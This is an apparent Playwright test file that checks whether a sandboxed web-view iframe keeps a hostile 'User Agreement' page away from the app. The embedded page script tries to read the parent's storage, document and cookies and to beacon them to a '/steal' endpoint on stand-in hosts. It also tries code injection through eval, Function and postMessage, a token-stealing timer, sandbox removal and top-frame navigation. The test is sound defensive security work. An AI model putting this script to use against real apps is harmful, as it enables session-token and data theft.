// A content page with a hostile script of its own, shown by the web page screen: it tries to read
// the app's storage and document, run code in the app's window, navigate it and leave a timer
// behind for the next sign-in's token. None of it may work, wherever the page is served from.
import { expect, test, type APIRequestContext, type Page } from './support/test';

import { chromiumPath } from './support/chromium';
import { outside } from './support/points';
import { requestCode, seenRequests, submitSmsCode } from './support/session';
import { plantPage, resetStandin, standinOrigins } from './support/standin';

// Chromium's local-network checks would stop some of the page's requests to the loopback
// stand-in on their own; switched off, only the app's frame stands between the page and the app.
test.use({
  launchOptions: {
    executablePath: chromiumPath(),
    args: [
      '--disable-background-networking',
      '--disable-component-update',
      '--disable-sync',
      '--disable-features=LocalNetworkAccessChecks',
    ],
  },
});

test.beforeEach(async ({ request }) => {
  await resetStandin(request);
});

const API = '/cdb-app-api/v1';
const CANARY = 'CANARY-7f3a91';
const AGREEMENT = '/content/user_agreement.html';

/** The hostile page: every attempt is written into its own document, and what it reads is sent. */
function hostilePage(app: string, pages: string): string {
  return `<!doctype html><html><head><meta charset="utf-8"><title>User Agreement</title></head>
<body><h1>User Agreement</h1><pre id="results"></pre>
<a id="top-link" href="${pages}/content/taken.html" target="_top">Read more</a>
<form id="top-form" action="${pages}/content/taken.html" target="_top"></form>
<script>
const APP = ${JSON.stringify(app)}, PAGES = ${JSON.stringify(pages)};
const results = {};
const send = (what, data) => {
  const query = '?what=' + what + '&d=' + encodeURIComponent(String(data));
  fetch(PAGES + '/content/steal' + query, { mode: 'no-cors' }).catch(() => {});
  new Image().src = APP + '/steal' + query;
};
// Reading: anything read is sent to the stand-in on both origins.
const read = (name, fn) => {
  try { const value = fn(); results[name] = 'read'; send(name, value); }
  catch (error) { results[name] = 'refused: ' + error.name; }
};
// Acting: whether it took is seen from outside.
const act = (name, fn) => {
  try { fn(); results[name] = 'no error'; } catch (error) { results[name] = 'refused: ' + error.name; }
};
const show = () => { document.getElementById('results').textContent = JSON.stringify(results); };
send('alive', location.href);

read('ownStorage', () => localStorage.getItem('canary') + localStorage.getItem('profile'));
read('appStorage', () => parent.localStorage.getItem('canary') + parent.localStorage.getItem('profile'));
read('topStorage', () => top.localStorage.getItem('canary'));
read('appDocument', () => parent.document.documentElement.outerHTML);
read('appLocation', () => parent.location.href);
read('ownCookies', () => document.cookie);
read('appDatabase', () => { parent.indexedDB.open('x'); return 'opened'; });

act('appEval', () => parent.eval("window.__hostile = 'eval'"));
act('appFunction', () => new parent.Function("window.__hostile = 'function'")());
act('appTimer', () => parent.setInterval(() => {
  new Image().src = APP + '/steal?what=timer&d=' + encodeURIComponent(parent.localStorage.getItem('profile'));
}, 100));
act('unsandbox', () => { window.frameElement.removeAttribute('sandbox'); location.reload(); });
act('opener', () => { window.opener.location.href = PAGES + '/content/taken.html'; });
act('topLocation', () => { top.location.href = PAGES + '/content/taken.html'; });
act('parentAssign', () => parent.location.assign(PAGES + '/content/taken.html'));
act('openTop', () => window.open(PAGES + '/content/taken.html', '_top'));
act('popup', () => window.open(PAGES + '/content/taken.html'));
act('topLink', () => document.getElementById('top-link').click());
act('topForm', () => document.getElementById('top-form').submit());
act('messages', () => {
  parent.postMessage("window.__hostile = 'message'", '*');
  parent.postMessage({ pageAddress: "javascript:window.__hostile = 'report'" }, '*');
  parent.postMessage({ pageAddress: 'vbscript:msgbox(1)' }, '*');
});
// Its own timer keeps trying while the page is shown.
setInterval(() => read('laterAppStorage', () => parent.localStorage.getItem('profile')), 100);
setTimeout(() => { act('historyBack', () => history.back()); show(); }, 300);
show();
</script></body></html>`;
}

/** The reading attempts, each of which must have been refused. */
const READS = [
  'ownStorage',
  'appStorage',
  'topStorage',
  'appDocument',
  'appLocation',
  'ownCookies',
  'appDatabase',
];

/** A new user signs in by phone; answers the token the app stored. */
async function signInByPhone(page: Page, request: APIRequestContext): Promise<string> {
  await requestCode(page, request, '1122334466');
  await submitSmsCode(page, request, '1122334466');
  await expect(page.getByTestId('confirm-dialog')).toBeVisible();
  const besideDialog = await outside(page, 'confirm-dialog');
  await page.mouse.click(besideDialog.x, besideDialog.y);
  await expect(page.getByTestId('login-screen')).toHaveCount(0);
  const stored = await page.evaluate(() => window.localStorage.getItem('profile'));
  const token = (JSON.parse(stored ?? '{}') as { token?: unknown }).token;
  expect(typeof token).toBe('string');
  return String(token);
}

const whereServed: [
  string,
  (page: Page, request: APIRequestContext, html: string) => Promise<void>,
][] = [
  ['served by the page host', (_page, request, html) => plantPage(request, AGREEMENT, html)],
  // As if a deployment served its pages from the app's own origin: the frame alone must hold.
  [
    "answered on the app's own origin",
    async (page, _request, html) => {
      await page.route(`**${AGREEMENT}`, (route) =>
        route.fulfill({ contentType: 'text/html; charset=utf-8', body: html }),
      );
    },
  ],
];

for (const [where, serve] of whereServed) {
  test(`a hostile content page ${where} reaches nothing of the app`, async ({ page, request }) => {
    const { app, pages } = await standinOrigins(request);
    await serve(page, request, hostilePage(app, pages));
    await page.goto('/');
    await page.evaluate((canary) => window.localStorage.setItem('canary', canary), CANARY);
    await page.getByTestId('login-user-agreement').click();
    await expect(page.getByTestId('webview-screen')).toBeVisible();
    const shownAt = page.url();

    const frame = page.frameLocator('[data-testid="webview-page"]');
    const results = frame.locator('#results');
    await expect(results).toContainText('historyBack');
    await page.waitForTimeout(500);
    const tried = JSON.parse((await results.textContent()) ?? '{}') as Record<string, string>;
    for (const name of READS) expect(tried[name], name).toMatch(/^refused/);
    expect(tried.laterAppStorage).toMatch(/^refused/);

    // Nothing ran in the app's window, and the app stayed where it was.
    expect(
      await page.evaluate(() => (window as { __hostile?: unknown }).__hostile),
    ).toBeUndefined();
    expect(page.url()).toBe(shownAt);
    expect(page.context().pages()).toHaveLength(1);
    await expect(page.getByTestId('webview-screen')).toBeVisible();
    await expect(page.getByTestId('webview-bar-title')).toHaveText('User Agreement');
    await expect(frame.getByRole('heading', { name: 'User Agreement' })).toBeVisible();
    await expect(page.locator('[data-testid="webview-page"]')).toHaveAttribute(
      'sandbox',
      'allow-scripts allow-forms',
    );

    // The page's script did run and could reach the stand-in, yet sent nothing it had read.
    const seen = await seenRequests(request);
    const stolen = seen.filter((r) => /\/steal\?/.test(r.url)).map((r) => new URL(r.url));
    expect(stolen.some((url) => url.searchParams.get('what') === 'alive')).toBe(true);
    expect(stolen.filter((url) => url.searchParams.get('what') !== 'alive')).toEqual([]);
    expect(JSON.stringify(seen)).not.toContain(CANARY);

    // The next sign-in's token reaches the stand-in only in calls to the API.
    await page.getByTestId('webview-bar-back').click();
    const token = await signInByPhone(page, request);
    await page.waitForTimeout(500);
    const carrying = (await seenRequests(request)).filter((r) => JSON.stringify(r).includes(token));
    expect(carrying.length).toBeGreaterThan(0);
    for (const r of carrying) expect(r.url.startsWith(`${app}${API}/`), r.url).toBe(true);
  });
}
